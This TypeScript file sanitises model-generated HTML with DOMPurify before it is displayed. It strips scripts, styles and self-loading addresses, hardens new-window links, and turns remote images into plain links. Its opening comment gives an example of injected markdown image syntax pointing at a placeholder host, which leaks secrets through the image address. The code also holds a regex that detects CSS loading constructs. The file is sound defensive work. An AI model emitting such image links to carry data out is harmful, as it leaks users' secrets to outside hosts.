/**
 * The sanitiser every piece of worker HTML passes before it enters the page.
 * Model output is not trusted: scripts, styles and remote loads are removed,
 * links that open a new window lose their opener.
 *
 * **Gotchas**
 * A remote image would load the moment the HTML is shown, so that an injected
 * `![](https://host/?secret)` leaks whatever the model put in its address.
 * Images are kept only with `data:` or `blob:` sources; any other image
 * becomes a plain link to its address (http and https only), labelled with its
 * alt text, which loads nothing until the user follows it. The same holds for
 * every other way markup loads an address by itself (media sources, `srcset`,
 * `url(...)` in inline styles).
 */
import DOMPurify, { type Config } from "dompurify"

const config: Config = {
  USE_PROFILES: { html: true, mathMl: true },
  SANITIZE_NAMED_PROPS: true,
  FORBID_TAGS: ["style"],
  FORBID_CONTENTS: ["style", "script"],
  ADD_TAGS: ["svg", "path"],
  ADD_ATTR: ["d", "viewBox", "preserveAspectRatio", "xmlns", "target"]
}

/** The rel tokens of a new-window link: its own, without repeats, then "noopener" and "noreferrer". */
export function openerSafeRel(rel: string | null): string {
  const tokens = new Set((rel ?? "").split(/\s+/).filter((token) => token !== ""))
  tokens.add("noopener")
  tokens.add("noreferrer")
  return [...tokens].join(" ")
}

/** Whether an address may be shown as a link: only the web's own schemes. */
export function isWebAddress(address: string): boolean {
  try {
    const url = new URL(address)
    return url.protocol === "http:" || url.protocol === "https:"
  } catch {
    return false
  }
}

const localSource = /^\s*(data|blob):/i
const loadingStyle = /url\s*\(|image-set\s*\(|@import|expression\s*\(/i

function installHooks(): void {
  DOMPurify.addHook("afterSanitizeAttributes", (node) => {
    if (node.nodeName === "A" && node.getAttribute("target") === "_blank") {
      node.setAttribute("rel", openerSafeRel(node.getAttribute("rel")))
    }
    if (node.nodeName !== "IMG") {
      for (const name of ["src", "poster", "background"]) {
        const value = node.getAttribute(name)
        if (value !== null && !localSource.test(value)) node.removeAttribute(name)
      }
    }
    node.removeAttribute("srcset")
    const style = node.getAttribute("style")
    if (style !== null && loadingStyle.test(style)) node.removeAttribute("style")
  })
}

/** Turns every image whose source is not local into a link (or its alt text), inside the inert parsed tree. */
function unloadImages(root: DocumentFragment): void {
  for (const image of [...root.querySelectorAll("img")]) {
    const source = image.getAttribute("src") ?? ""
    if (localSource.test(source)) continue
    const document = image.ownerDocument
    const label = image.getAttribute("alt") ?? ""
    if (!isWebAddress(source)) {
      image.replaceWith(document.createTextNode(label))
      continue
    }
    const link = document.createElement("a")
    link.setAttribute("href", source)
    link.setAttribute("target", "_blank")
    link.setAttribute("rel", openerSafeRel(null))
    link.setAttribute("data-image-link", "")
    link.textContent = label === "" ? source : label
    image.replaceWith(link)
  }
}

const supported = typeof window !== "undefined" && DOMPurify.isSupported
if (supported) installHooks()

/** Sanitised HTML; the empty text where no sanitiser can run. */
export function sanitizeMarkdown(html: string): string {
  if (!supported) return ""
  // The fragment lives in the sanitiser's inert document, where nothing loads.
  const fragment = DOMPurify.sanitize(html, { ...config, RETURN_DOM_FRAGMENT: true })
  unloadImages(fragment)
  const holder = fragment.ownerDocument.createElement("div")
  holder.append(fragment)
  return holder.innerHTML
}
